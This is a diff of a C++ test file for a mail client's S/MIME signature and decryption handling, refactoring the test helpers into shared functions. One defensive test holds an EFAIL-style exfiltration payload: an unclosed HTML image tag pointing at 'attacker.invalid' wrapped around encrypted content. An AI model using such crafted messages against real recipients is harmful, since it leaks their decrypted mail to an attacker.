@@ -78,43 +78,22 @@ class TestSMIMESink final : public nsIMsgSMIMEHeaderSink {
 };
 NS_IMPL_ISUPPORTS(TestSMIMESink, nsIMsgSMIMEHeaderSink)
 
-bool Sh(const std::string& aCmd) { return std::system((aCmd + " >/dev/null 2>&1").c_str()) == 0; }
-
-std::string ReadFile(const std::string& aPath) {
-  std::ifstream in(aPath, std::ios::binary);
-  std::stringstream ss;
-  ss << in.rdbuf();
-  return ss.str();
-}
-
-void WriteFile(const std::string& aPath, const std::string& aData) {
-  std::ofstream out(aPath, std::ios::binary);
-  out << aData;
-}
-
 // The security module's code of an NSS error, as the sink hears it.
 int32_t Code(int aNssError) { return int32_t(uint32_t(aNssError) & 0xFFFF); }
 
-const TestSMIMECerts& GetFixture() { return TW_GetTestSMIMECerts(); }
 
-#define REQUIRE_FIXTURE()                                                            \
-  do {                                                                               \
-    if (!GetFixture().ok) {                                                          \
-      if (getenv("CI") && !strcmp(getenv("CI"), "true")) FAIL() << "openssl failed"; \
-      GTEST_SKIP() << "needs openssl (Debian package openssl) and NSS";              \
-    }                                                                                \
-  } while (0)
 
-std::string Path(const std::string& aName) { return GetFixture().dir + "/" + aName; }
+
+std::string Path(const std::string& aName) { return TW_SMIMEPath(aName); }
 
 // Runs "openssl cms" over aContent; the DER output.
 std::string Cms(const std::string& aArgs, const std::string& aContent) {
   static int n = 0;
   std::string in = Path("in" + std::to_string(++n));
   std::string out = in + ".der";
-  WriteFile(in, aContent);
-  EXPECT_TRUE(Sh("openssl cms -binary -outform DER -in " + in + " -out " + out + " " + aArgs)) << aArgs;
-  return ReadFile(out);
+  TW_SMIMEWriteFile(in, aContent);
+  EXPECT_TRUE(TW_SMIMERun("openssl cms -binary -outform DER -in " + in + " -out " + out + " " + aArgs)) << aArgs;
+  return TW_SMIMEReadFile(out);
 }
 
 std::string Sign(const std::string& aContent, const std::string& aSigner = "alice", const std::string& aMd = "sha256",
@@ -217,7 +196,7 @@ int SpillFiles() {
 }
 
 TEST(MimeSMIME, SignedStatusTable) {
-  REQUIRE_FIXTURE();
+  TW_REQUIRE_SMIME_CERTS();
   const std::string part = kSignedPart;
   const std::string good = Sign(Canonical(part));
   std::string tamperedPart = part;
@@ -274,7 +253,7 @@ TEST(MimeSMIME, SignedStatusTable) {
 }
 
 TEST(MimeSMIME, UntrustedAndExpiredSignersFail) {
-  REQUIRE_FIXTURE();
+  TW_REQUIRE_SMIME_CERTS();
   const std::string part = kSignedPart;
   for (const char* signer : {"stranger", "expired"}) {
     SCOPED_TRACE(signer);
@@ -288,7 +267,7 @@ TEST(MimeSMIME, UntrustedAndExpiredSignersFail) {
 }
 
 TEST(MimeSMIME, NestingLevels) {
-  REQUIRE_FIXTURE();
+  TW_REQUIRE_SMIME_CERTS();
   const std::string part = kSignedPart;
   const std::string sig = Sign(Canonical(part));
   const std::string signedBody = SignedBody(part, sig, "sha-256");
@@ -331,7 +310,7 @@ TEST(MimeSMIME, NestingLevels) {
 }
 
 TEST(MimeSMIME, EncryptedStatusTable) {
-  REQUIRE_FIXTURE();
+  TW_REQUIRE_SMIME_CERTS();
   const std::string secret = WithCRLF("Content-Type: text/plain\n\nthe secret words\n");
   std::string der = Encrypt(secret);
   struct Case {
@@ -363,7 +342,7 @@ TEST(MimeSMIME, EncryptedStatusTable) {
 // Ciphertext wrapped between parts of an attacker's page is not decrypted
 // into that page.
 TEST(MimeSMIME, EncryptedPartInsideMixedStaysOpaque) {
-  REQUIRE_FIXTURE();
+  TW_REQUIRE_SMIME_CERTS();
   std::string der = Encrypt(WithCRLF("Content-Type: text/plain\n\nthe secret words\n"));
   std::string body = "Content-Type: multipart/mixed; boundary=EF\n\n--EF\nContent-Type: text/html\n\n"
                      "<img src=\"http://attacker.invalid/?\n--EF\n" +
@@ -377,7 +356,7 @@ TEST(MimeSMIME, EncryptedPartInsideMixedStaysOpaque) {
 }
 
 TEST(MimeSMIME, NoRemoteContentBesideDecryptedText) {
-  REQUIRE_FIXTURE();
+  TW_REQUIRE_SMIME_CERTS();
   nsCOMPtr<nsIPrefBranch> prefs = do_GetService(NS_PREFSERVICE_CONTRACTID);
   ASSERT_TRUE(prefs);
   prefs->SetBoolPref("mailnews.message_display.disable_remote_image", PR_FALSE);
@@ -393,7 +372,7 @@ TEST(MimeSMIME, NoRemoteContentBesideDecryptedText) {
 }
 
 TEST(MimeSMIME, FilterAndAttachmentDisplaysReportNothing) {
-  REQUIRE_FIXTURE();
+  TW_REQUIRE_SMIME_CERTS();
   const std::string part = kSignedPart;
   std::string msg = Message(SignedBody(part, Sign(Canonical(part)), "sha-256"));
   for (const char* spec : {"mailbox:///tmp/Inbox?number=7&header=filter", "mailbox:///tmp/Inbox?header=attach"}) {
@@ -406,7 +385,7 @@ TEST(MimeSMIME, FilterAndAttachmentDisplaysReportNothing) {
 }
 
 TEST(MimeSMIME, MaxWantedNestingHidesDeeperLayers) {
-  REQUIRE_FIXTURE();
+  TW_REQUIRE_SMIME_CERTS();
   const std::string part = kSignedPart;
   std::string mixed = "Content-Type: multipart/mixed; boundary=MIX\n\n--MIX\nContent-Type: text/plain\n\nx\n--MIX\n" +
                       SignedBody(part, Sign(Canonical(part)), "sha-256") + "--MIX--\n";
@@ -423,7 +402,7 @@ TEST(MimeSMIME, MaxWantedNestingHidesDeeperLayers) {
 // The signed part is held in a part buffer, which spills to a private file
 // past its memory size; the file is gone after the display.
 TEST(MimeSMIME, LargeSignedPartVerifiesAndLeavesNoFile) {
-  REQUIRE_FIXTURE();
+  TW_REQUIRE_SMIME_CERTS();
   std::string part = "Content-Type: text/plain\n\n";
   for (int i = 0; i < 4000; ++i) part += "line " + std::to_string(i) + " of a long signed body\n";
   ASSERT_GT(part.size(), 2u * 51200);
@@ -443,7 +422,7 @@ TEST(MimeSMIME, LargeSignedPartVerifiesAndLeavesNoFile) {
 }
 
 TEST(MimeSMIME, MissingPartsAreNotVerified) {
-  REQUIRE_FIXTURE();
+  TW_REQUIRE_SMIME_CERTS();
   const std::string part = kSignedPart;
   MailDisplaySetup setup;
   setup.imapContentModified = 1;
@@ -453,7 +432,7 @@ TEST(MimeSMIME, MissingPartsAreNotVerified) {
 
 // Hostile shapes end with a status and a display.
 TEST(MimeSMIME, BadInput) {
-  REQUIRE_FIXTURE();
+  TW_REQUIRE_SMIME_CERTS();
   const std::string part = kSignedPart;
   const std::string good = Sign(Canonical(part));
   const int32_t kBadSig = Code(SEC_ERROR_PKCS7_BAD_SIGNATURE);
